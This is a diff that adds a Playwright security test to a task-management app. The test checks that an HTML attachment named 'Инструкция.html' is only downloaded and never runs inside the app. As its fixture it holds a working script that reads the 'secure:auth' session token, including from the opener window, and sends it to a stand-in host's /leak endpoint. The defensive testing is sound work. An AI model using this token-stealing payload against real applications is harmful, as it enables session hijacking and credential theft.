@@ -7,6 +7,7 @@ import {
   fullJournal,
   openTaskFromList,
   serverSecondsFromNow,
+  storeFile,
 } from '../support/singleTask';
 import { overrideRoute } from '../support/standIn';
 import {
@@ -205,6 +206,66 @@ test.describe('initiator files', () => {
     await page.getByText('Удалить', { exact: true }).locator('visible=true').click();
     await expectToast(page, 'Файл удален.');
     await expect(files.getByTestId('FileSelectorBadge')).toHaveCount(3);
+  });
+
+  test('an HTML file is saved as a download and never runs as a page of the app', async ({
+    page,
+    context,
+  }) => {
+    const uuid = 'd6a4f5e7-8e91-4ca3-9dc4-3e5f60718293';
+    // It reads what it can of the app's storage and sends it to the stand-in.
+    const html = `<!doctype html><script>
+      const read = (s) => { try { return s.getItem('secure:auth') || ''; } catch { return ''; } };
+      let found = read(sessionStorage);
+      try { if (window.opener) found += read(window.opener.sessionStorage); } catch {}
+      new Image().src = '${STAND_IN_URL}/leak?t=' + encodeURIComponent(found || 'nothing');
+    </script>`;
+    const task = await fetchTask(1001);
+    const list = await openTasks(page, async () => {
+      await storeFile(uuid, 'html', html);
+      await overrideRoute({
+        method: 'GET',
+        path: '/api/task/1001',
+        status: 200,
+        body: {
+          ...task,
+          attachment: [
+            {
+              preview: '',
+              name: 'Инструкция.html',
+              size: 300,
+              ext: 'html',
+              type: 'text/html',
+              uuid,
+            },
+          ],
+        },
+      });
+    });
+    const requests: string[] = [];
+    context.on('request', (request) => requests.push(request.url() + (request.postData() ?? '')));
+    const pages: string[] = [];
+    context.on('page', (opened) => pages.push(opened.url()));
+
+    const screen = await openTaskFromList(page, list, 1001);
+    await screen.getByText(' Вложения от инициатора (1)').click();
+    const files = visibleScreen(page, 'FileInitiator');
+    await files.getByRole('button', { name: 'Инструкция.html' }).click();
+    await expectToast(page, 'Файл успешно скачан.');
+
+    await files.getByRole('button', { name: 'Инструкция.html' }).click();
+    const download = page.waitForEvent('download');
+    await page.getByText('Посмотреть', { exact: true }).locator('visible=true').click();
+    expect((await download).suggestedFilename()).toBe('Инструкция.html');
+
+    await page.waitForTimeout(1500);
+    expect(pages).toEqual([]);
+    const stored = await page.evaluate(() => sessionStorage.getItem('secure:auth'));
+    const token = JSON.parse(stored ?? '{}').secret as string;
+    expect(token).toBeTruthy();
+    expect(requests.filter((entry) => entry.includes(token) || entry.includes('/leak'))).toEqual(
+      [],
+    );
   });
 
   test('a download answered with an error status is not reported as done', async ({ page }) => {
